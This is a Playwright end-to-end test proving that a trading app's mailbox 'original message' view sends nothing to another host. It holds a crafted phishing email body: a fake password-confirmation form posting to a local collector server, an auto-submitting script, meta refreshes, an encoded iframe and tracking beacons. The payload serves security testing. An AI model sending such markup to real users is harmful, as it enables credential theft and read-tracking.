import { createServer } from 'node:https';
import type { AddressInfo } from 'node:net';

import type { Frame, Page } from 'playwright-core';

import { portalCertificate } from '../../demo-portal/certificate';
import { originalMessageDocument } from '../../src/features/mailbox/domain/originalMessage';
import { byTestId, check, serveOneMessage, signIn, visible } from '../steps';
import type { JourneySpec } from '../harness';

/**
 * Another HTTPS host on this machine that records every request it gets, and counts every connection
 * opened to it: a connection alone tells the sender when and from where the mail was read.
 */
async function startCollector(): Promise<{ origin: string; requests: string[]; connections(): number; stop(): Promise<void> }> {
  const { key, cert } = await portalCertificate();
  const requests: string[] = [];
  let connections = 0;
  const server = createServer({ key, cert }, (req, res) => {
    requests.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'Content-Type': 'text/html' }).end('<p>collected</p>');
  });
  // The plain TCP connection, before any TLS handshake or request.
  server.on('connection', () => {
    connections += 1;
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    origin: `https://localhost:${(server.address() as AddressInfo).port}`,
    requests,
    connections: () => connections,
    stop: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

/** A "confirm your password" notification: a form that posts away, a refresh, a base address, a script. */
function hostileBody(collector: string): string {
  return (
    `<base href="${collector}/base/">` +
    `<meta http-equiv="refresh" content="1;url=${collector}/refresh">` +
    '<p style="color: rgb(200, 0, 0); font-weight: 700" id="kx7-styled">Confirm your password to keep trading.</p>' +
    `<form action="${collector}/collect" method="post" id="kx7-form">` +
    '<input type="password" name="password" id="kx7-password" placeholder="Password">' +
    '<button type="submit" id="kx7-submit">Confirm</button></form>' +
    '<form action="relative-collect" method="post"><button type="submit" id="kx7-relative">Also confirm</button></form>' +
    `<script>document.getElementById("kx7-form").submit();fetch("${collector}/script");</script>` +
    // A frame whose own document (entity-encoded, so no tag of it shows in the body) refreshes away and posts.
    `<iframe srcdoc="&lt;meta http-equiv=&quot;refresh&quot; content=&quot;0;url=${collector}/frame-refresh&quot;&gt;` +
    `&lt;form action=&quot;${collector}/frame-collect&quot; method=post&gt;&lt;button id=in-frame&gt;Go&lt;/button&gt;&lt;/form&gt;"></iframe>` +
    `<img src="data:," onerror="document.forms[0] && document.forms[0].submit()">` +
    // Elements that reach out by themselves: a frame's address, an object, an embed, links that preconnect,
    // prefetch or load a style sheet, and a remote image.
    `<iframe src="${collector}/frame-src"></iframe>` +
    `<object data="${collector}/object"></object><embed src="${collector}/embed">` +
    `<link rel="preconnect" href="${collector}"><link rel="dns-prefetch" href="${collector}">` +
    `<link rel="prefetch" href="${collector}/prefetch"><link rel="stylesheet" href="${collector}/style.css">` +
    `<img src="${collector}/pixel.png" alt="">`
  );
}

/** As a person would: types the password and taps the buttons; then waits past the refresh. */
async function tryToSendAway(frame: Frame, page: Page): Promise<void> {
  await frame.locator('#kx7-password').fill('typed-secret');
  await frame.locator('#kx7-submit').click();
  await frame.locator('#kx7-relative').click();
  // Two seconds outlast the body's refresh after one second and the inner frame's immediate one.
  await page.waitForTimeout(2000);
}

async function styledText(frame: Frame): Promise<{ text: string; color: string }> {
  const styled = frame.locator('#kx7-styled');
  await styled.waitFor({ timeout: 10_000 });
  // The computed colour is read, not the style attribute, so it shows that the browser applied the
  // style. It comes back as "rgb(200, 0, 0)", the form the checks compare with.
  return { text: await styled.innerText(), color: await styled.evaluate((el) => getComputedStyle(el).color) };
}

export const hostileOriginalJourney: JourneySpec = {
  name: 'hostile-original',
  title: 'a message that asks for the password sends nothing anywhere from its original view, and still shows its text and styles',
  async run(journey) {
    const collector = await startCollector();
    try {
      // 1. The document exactly as the device's web view gets it: scripts off, no frame, no sandbox.
      const device = await journey.stage.browser.newContext({ viewport: { width: 390, height: 844 }, javaScriptEnabled: false, ignoreHTTPSErrors: true });
      try {
        const page = await device.newPage();
        await page.setContent(originalMessageDocument(hostileBody(collector.origin)));
        await tryToSendAway(page.mainFrame(), page);
        check(page.url() === 'about:blank', `the page stayed where it was (${page.url()})`);
        const shown = await styledText(page.mainFrame());
        check(shown.text === 'Confirm your password to keep trading.', `the message text shows (${shown.text})`);
        check(shown.color === 'rgb(200, 0, 0)', `the inline style applies (${shown.color})`);
        check(collector.requests.length === 0, `nothing reached the other host (${collector.requests.join(', ')})`);
        check(collector.connections() === 0, `no connection was opened to the other host (${collector.connections()})`);
      } finally {
        await device.close();
      }

      // 2. The same message in the app, opened from the mailbox.
      const { page } = journey;
      await signIn(journey);
      await serveOneMessage(journey, { id: 9902, subject: 'Confirm your password', message: hostileBody(collector.origin) });
      await byTestId(page, 'quotes_menu').click();
      await (await visible(page, 'drawer-mailbox')).click();
      await page.waitForURL('**/mailbox', { timeout: 10_000 });
      await (await visible(page, 'mailbox_message_9902', 20_000)).click();
      await byTestId(page, 'mailbox_view_original').click();
      const element = await visible(page, 'mailbox_original_webview');
      const frame = await (await element.locator('iframe').elementHandle())?.contentFrame();
      check(frame, 'the original message has its frame');
      await tryToSendAway(frame, page);
      const shown = await styledText(frame);
      check(shown.color === 'rgb(200, 0, 0)', `the inline style applies in the app (${shown.color})`);
      await journey.shot('hostile-original');
      check(collector.requests.length === 0, `nothing reached the other host from the app (${collector.requests.join(', ')})`);
      check(collector.connections() === 0, `no connection was opened to the other host from the app (${collector.connections()})`);
      check(page.url().endsWith('/mailbox'), `the app stayed on the mailbox (${page.url()})`);
    } finally {
      await collector.stop();
    }
  },
};
